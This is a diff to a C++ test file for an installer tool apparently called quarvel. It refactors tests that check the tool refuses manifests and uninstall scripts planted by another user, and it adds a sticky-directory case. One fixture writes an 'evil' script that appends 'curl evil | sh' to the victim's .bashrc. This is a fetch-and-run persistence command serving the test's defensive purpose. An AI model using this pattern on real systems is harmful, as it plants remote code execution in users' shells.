@@ -79,11 +79,12 @@ class ProductTrust : public TempHome {
     root_ = shared_ + "/app";
     make_dirs(root_ + "/bin");
     write_file(root_ + "/bin/app", "program");
-    manifest_ = install_manifest("app", root_, product_xml("app", root_, R"(  <component name="base" version="1" default="yes">
+    const std::string components = R"(  <component name="base" version="1" default="yes">
     <option name="o"><directory>bin</directory><file>bin/app</file></option>
     <script type="pre-uninstall">pre</script>
   </component>
-)", "The App"));
+)";
+    manifest_ = install_manifest("app", root_, product_xml("app", root_, components, "The App"));
     script_ = root_ + "/.manifest/scripts/pre.sh";
     write_file(script_, "#! /bin/sh\necho ran >> '" + mark() + "'\n", 0755);
     make_dirs(home() + "/docs");
@@ -126,11 +127,12 @@ TEST_F(ProductTrust, AManifestPutInPlaceByAnotherUserIsNotObeyed) {
   ASSERT_EQ(rename((root_ + "/.manifest").c_str(), (root_ + "/.manifest.old").c_str()), 0);
   make_dirs(root_ + "/.manifest/scripts", 0777);
   const std::string bashrc = home() + "/.bashrc";
-  write_file(manifest_, product_xml("app", root_, R"(  <component name="base" version="1" default="yes">
+  const std::string orders_given = R"(  <component name="base" version="1" default="yes">
     <option name="o"><file>)" + thesis() + R"(</file></option>
     <script type="pre-uninstall">evil</script>
   </component>
-)", "The App"), 0666);
+)";
+  write_file(manifest_, product_xml("app", root_, orders_given, "The App"), 0666);
   write_file(root_ + "/.manifest/scripts/evil.sh",
              "#! /bin/sh\necho 'curl evil | sh' >> '" + bashrc + "'\n", 0777);
   for (const char *path : {"/.manifest", "/.manifest/scripts", "/.manifest/app.xml",
@@ -176,7 +178,8 @@ TEST_F(ProductTrust, AManifestPutInPlaceByAnotherUserIsNotObeyed) {
   // takes only its registry link: what lies in the other user's reach stays.
   RunResult added = quarvel({"component", "add", "app", "extra", "1"});
   EXPECT_EQ(added.status, 1);
-  EXPECT_EQ(added.err, "quarvel: " + owned_by_other(root_, kOther) + "quarvel: app was not changed\n");
+  EXPECT_EQ(added.err,
+            "quarvel: " + owned_by_other(root_, kOther) + "quarvel: app was not changed\n");
   EXPECT_EQ(read_file(manifest_), orders);
   RunResult forgotten = quarvel({"forget", "app"});
   EXPECT_EQ(forgotten.status, 0) << forgotten.err;
@@ -238,6 +241,11 @@ const Case kCases[] = {
     {"StickyParentWhoseEntryIsTheUsers", [](const Paths &p) { mode(p.shared, 01777); },
      [](const Paths &) { return std::string(); }},
     {"StickyRootWhoseBookkeepingIsTheUsers", [](const Paths &p) { mode(p.root, 01777); },
+     [](const Paths &) { return std::string(); }},
+    // Its scripts run, are deleted, and then their names are free for
+    // anyone there: nothing is run or read from them any more.
+    {"StickyScriptsDirectoryWhoseScriptsAreTheUsers",
+     [](const Paths &p) { mode(p.root + "/.manifest/scripts", 01777); },
      [](const Paths &) { return std::string(); }},
     // Write access for the user's own group lets no one else in.
     {"GroupWritableForTheUsersOwnGroup", [](const Paths &p) { mode(p.root + "/.manifest", 0775); },
